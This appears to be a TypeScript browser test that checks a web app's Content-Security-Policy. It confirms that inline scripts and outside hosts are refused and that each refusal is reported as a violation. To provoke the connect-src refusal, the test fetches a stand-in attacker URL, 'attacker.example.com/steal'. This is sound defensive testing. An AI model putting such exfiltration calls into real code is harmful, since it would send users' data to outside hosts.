/** The web export's Content-Security-Policy holds, and the app works under it. */
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';

import { type Harness, signIn, skipWithoutChromium, startHarness } from './harness';

describe('Content-Security-Policy of the web export', { skip: skipWithoutChromium() }, () => {
  let harness: Harness;

  before(async () => {
    harness = await startHarness();
  });

  after(async () => {
    await harness?.stop();
  });

  // The order matters: the app's normal run is checked while the violation list must still be
  // empty, and only then are two violations provoked on purpose.
  test('the page carries the policy, refuses inline script and outside hosts, and the app runs without a violation', async () => {
    await harness.reset('demo');
    const { page, errors } = await harness.openApp();
    const violations: string[] = [];
    // Gives the page a function that runs in Node, so events seen in the browser fill the array
    // here, asynchronously.
    await page.exposeFunction('reportViolation', (text: string) => violations.push(text));
    await page.evaluate(() => {
      document.addEventListener('securitypolicyviolation', (event) => {
        (window as unknown as { reportViolation(text: string): void }).reportViolation(
          `${event.violatedDirective} ${event.blockedURI}`,
        );
      });
    });
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    // The semicolon right after 'self' makes it the sole script source: "script-src 'self'
    // 'unsafe-inline';" would not match. A missing tag gives an empty string and fails too.
    assert.match(policy ?? '', /script-src 'self';/);

    await signIn(page, harness.account);
    assert.deepEqual(violations, [], 'the app itself broke the policy');
    assert.deepEqual(errors, []);

    // An allowed inline script would run as soon as it is appended, so the flag can be read
    // without waiting.
    const refused = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true;';
      document.body.appendChild(script);
      let fetched = 'sent';
      try {
        await fetch('https://attacker.example.com/steal');
      } catch {
        // A plain network failure lands here too; the connect-src event checked below is what ties
        // the refusal to the policy.
        fetched = 'refused';
      }
      return {
        inlineRan: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true,
        fetched,
      };
    });
    assert.deepEqual(refused, { inlineRan: false, fetched: 'refused' });
    // The violation events reach the test a moment after the refusals.
    for (let tries = 0; tries < 50 && violations.length < 2; tries += 1)
      await new Promise((done) => setTimeout(done, 100));
    // Read afresh: the assertion above narrowed the list's type to the empty one.
    const later: string[] = [...(violations as string[])];
    // A prefix is compared because the browser may report the narrower script-src-elem for an
    // inline script element.
    assert.ok(
      later.some((v) => v.startsWith('script-src')),
      later.join('\n'),
    );
    assert.ok(
      later.some((v) => v.startsWith('connect-src')),
      later.join('\n'),
    );
    await page.context().close();
  });
});
